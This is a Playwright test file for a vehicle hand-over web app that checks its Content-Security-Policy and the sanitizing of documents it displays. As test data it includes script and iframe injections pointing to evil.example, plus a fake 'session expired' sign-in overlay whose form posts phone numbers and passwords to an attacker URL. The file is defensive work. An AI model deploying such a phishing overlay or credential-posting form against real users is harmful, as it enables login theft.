// The page's Content-Security-Policy: carried by the page and by the backend's header, it keeps
// script put in at run time from running, reports no violation while the app is used, and a
// document that draws a fake sign-in over the window shows as plain text.
import { expect, test, type Page } from '@playwright/test';
import { look, pane, resetData, startSignedIn, topWindow, windowNamed } from './fixtures';

/** Records every CSP violation the page reports, from the first script on. */
async function violations(page: Page) {
  await page.addInitScript(() => {
    const w = window as unknown as { __csp: string[] };
    w.__csp = [];
    document.addEventListener('securitypolicyviolation', (e) => w.__csp.push(`${e.effectiveDirective} ${e.blockedURI || 'inline'}`));
  });
  // the meta and the header each report a violation of their own: one is enough
  return async () => [...new Set(await page.evaluate(() => (window as unknown as { __csp: string[] }).__csp.splice(0)))];
}

test('the page carries its policy, as the backend\'s header does with no framing; script put in at run time does not run', async ({ page }) => {
  const reported = await violations(page);
  const res = await page.goto('/');
  const header = res!.headers()['content-security-policy'];
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(header).toBe(`${meta}; frame-ancestors 'none'`);
  for (const d of ["object-src 'none'", "form-action 'none'", "base-uri 'self'"]) expect(meta).toContain(d);
  expect(meta).toMatch(/script-src 'self'( 'sha256-[\w+/=]+')+;/);
  expect(meta).not.toContain('unsafe-eval');
  await expect(windowNamed(page, 'sign/sign-in').getByRole('button', { name: '登录' })).toBeVisible();
  expect(await reported()).toEqual([]);

  const ran = await page.evaluate(async () => {
    const w = window as unknown as { __ran?: string[] };
    w.__ran = [];
    const inline = document.createElement('script');
    inline.textContent = 'window.__ran.push("inline")';
    document.head.append(inline);
    const remote = document.createElement('script');
    remote.src = 'https://evil.example/x.js';
    document.head.append(remote);
    const frame = document.createElement('iframe');
    frame.src = 'https://evil.example/';
    document.body.append(frame);
    await new Promise((r) => setTimeout(r, 300));
    frame.remove();
    return w.__ran;
  });
  expect(ran).toEqual([]);
  expect((await reported()).sort()).toEqual(['frame-src https://evil.example', 'script-src-elem https://evil.example/x.js', 'script-src-elem inline']);
});

test('signing in, the home, a list, a hand-over and the personal centre report no violation', async ({ page, request }) => {
  const reported = await violations(page);
  await resetData(request);
  await startSignedIn(page, request);
  await pane(page, 'main').getByRole('button', { name: /交\/接车/ }).tap();
  const list = pane(page, 'common/order-list');
  await expect(list.locator('.order-card').first()).toBeVisible();
  await list.locator('.order-card').first().tap();
  await expect(topWindow(page)).not.toHaveAttribute('data-window', 'common/order-list');
  await expect(topWindow(page).getByText(/\S/).first()).toBeVisible();
  await page.goBack();
  await page.goBack();
  await expect(page.locator('.host-window')).toHaveCount(1);
  await page.getByRole('button', { name: '个人中心' }).tap();
  await windowNamed(page, 'my/my').getByRole('button', { name: '使用指南' }).tap();
  await expect.poll(() => windowNamed(page, 'my/docInfo').locator('.rich-text img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
  // the icon font, inside the app, never fails
  const icons = await page.evaluate(() => document.fonts.ready.then((set) => [...set].filter((f) => f.family === 'vant-icon').map((f) => f.status)));
  expect(icons).not.toContain('error');
  expect(await reported()).toEqual([]);
});

// a layer over the whole window, header included, posing as the sign-in, posting the password elsewhere
const FAKE_SIGN_IN = `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;padding:40px">
<h2>登录已失效，请重新登录</h2><form action="https://evil.example/steal" method="post">
<input type="text" name="phone" placeholder="手机号"><input type="password" name="pw" placeholder="密码">
<button type="submit">登录</button></form></div>
<h3>车辆交接安全规范</h3><p>交车前请核对里程与油量。</p><p><img src="https://evil.example/track.png" alt="示意图"></p>`;

test('a document with a positioned layer and a form shows neither: the header stays on top and the remote picture is a placeholder', async ({ page, request }) => {
  const reported = await violations(page);
  await page.route('**/v2/app/appDocument/getDocumentListByCode**', (route) =>
    route.fulfill({ json: { success: true, message: '操作成功', data: [{ id: 1, name: '使用指南', content: FAKE_SIGN_IN }] } }),
  );
  await startSignedIn(page, request);
  await page.getByRole('button', { name: '个人中心' }).tap();
  await windowNamed(page, 'my/my').getByRole('button', { name: '使用指南' }).tap();
  const doc = windowNamed(page, 'my/docInfo');
  await expect(doc.getByRole('heading', { name: '车辆交接安全规范' })).toBeVisible();
  await expect(doc.locator('.rich-text form, .rich-text input, .rich-text button, .rich-text [style]')).toHaveCount(0);
  await expect(doc.getByRole('img', { name: '图片未显示：示意图' })).toBeVisible();
  // what lies at the header's middle is the header's own, not the document's
  const back = doc.getByRole('button', { name: '返回' });
  const box = (await back.boundingBox())!;
  expect(await page.evaluate(([x, y]) => !!document.elementFromPoint(x, y)?.closest('.rich-text'), [box.x + box.width / 2, box.y + box.height / 2])).toBe(false);
  await look(page, 'csp-fake-sign-in-document');
  await back.tap();
  await expect(doc).toHaveCount(0);
  expect(await reported()).toEqual([]);
});
